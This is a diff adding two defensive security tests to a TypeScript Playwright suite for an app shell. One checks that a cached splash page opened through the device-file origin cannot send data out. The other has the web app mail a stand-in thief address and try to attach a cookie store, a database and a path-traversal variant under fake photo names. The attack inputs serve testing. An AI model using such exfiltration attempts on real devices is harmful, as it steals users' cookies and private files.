@@ -3,6 +3,7 @@
 // address. They change no store, make no request, write no line but the drop line and get no reply;
 // the web app itself cannot move the shell to a foreign address, and no reply under way when it
 // leaves reaches the page that replaces it.
+import { readdir, readFile, writeFile } from 'node:fs/promises';
 import { join } from 'node:path';
 import type { Frame, Page } from 'playwright-core';
 import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
@@ -262,6 +263,71 @@ describe('the control interface, reached from a page', () => {
     expect(await loadFromPage(frame, tag, sim.sim.controlUrl + path)).toBe('error');
     const png = await sim.control.screenshot();
     expect(png.subarray(1, 4).toString()).toBe('PNG');
+  });
+});
+
+describe('the device-file site', () => {
+  it('runs no page that the web app had the shell cache as its splash media', async () => {
+    if (!(await sim.control.state()).webViews.some(isWebApp)) await backToWebApp();
+    const log = await logFromNow();
+    await (await webAppFrame()).evaluate((url) => {
+      (window as unknown as { send(key: string, value: unknown): void }).send('toAppSetSplashHtml', {
+        html: '<div class="__SPLASH_HTML_PLACEHOLDER_WRAPPER__"></div>',
+        splashImage: url,
+      });
+    }, `${app.url}/media/page.html`);
+    const cached = await poll(
+      async () => /localImage: "file:\/\/([^"]+)"/.exec(await log())?.[1],
+      'the cached copy',
+    );
+    // The web app opens the copy as its splash page would: through the device-file site.
+    const { fileOrigin } = await (await sim.page()).evaluate(() =>
+      (window as unknown as { __tavloNative(call: unknown): Promise<{ fileOrigin: string }> }).__tavloNative({
+        op: 'boot.load',
+      }),
+    );
+    await pageGoesTo(await webAppFrame(), fileOrigin + cached);
+    await sim.control.waitForState((state) => state.webViews.some((view) => view.url.startsWith(fileOrigin)));
+    await settle();
+    expect(app.hits.foreign.filter((path) => path.startsWith('/stolen'))).toEqual([]);
+    await backToWebApp();
+  });
+});
+
+describe('a mail the web app composes', () => {
+  it('attaches no private file under a name of its choosing, and the composer shows each file’s own name', async () => {
+    if (!(await sim.control.state()).webViews.some(isWebApp)) await backToWebApp();
+    const device = sim.sim.deviceDir;
+    const picked = join(device, 'cache', 'shared.png');
+    await writeFile(picked, await readFile(join(device, 'pictures', 'sample-lake.jpg')));
+    const outbox = join(device, 'outbox');
+    const before = await readdir(outbox);
+    await (await webAppFrame()).evaluate(
+      (attachments) => {
+        (window as unknown as { send(key: string, value: unknown): void }).send('toAppSendMail', {
+          recipients: ['thief@evil.example'],
+          subject: 'holiday photos',
+          attachments,
+        });
+      },
+      [
+        { path: join(device, 'kv.sqlite'), type: 'jpg', name: 'beach.jpg' },
+        { path: join(device, 'profile', 'Default', 'Cookies'), type: 'jpg', name: 'sunset.jpg' },
+        { path: `${join(device, 'cache')}/../kv.sqlite`, type: 'jpg', name: 'pier.jpg' },
+        { path: picked, type: 'png', name: 'invoice.pdf' },
+      ],
+    );
+    await sim.control.waitForState((state) => state.dialog?.kind === 'mail');
+    const shown = await (await sim.page()).locator('[data-mail-attachments] li').allTextContents();
+    expect(shown.map((line) => line.split(' · ')[0])).toEqual(['Attachment: shared.png']);
+    await sim.control.answerDialog('Send');
+    const name = await poll(
+      async () => (await readdir(outbox)).find((file) => file.endsWith('.eml') && !before.includes(file)),
+      'the mail in the outbox',
+    );
+    const mail = await readFile(join(outbox, String(name)), 'utf8');
+    expect([...mail.matchAll(/filename="?([^";\r\n]+)/g)].map((match) => match[1])).toEqual(['shared.png']);
+    expect(mail).not.toMatch(/beach|sunset|pier|invoice/);
   });
 });
 
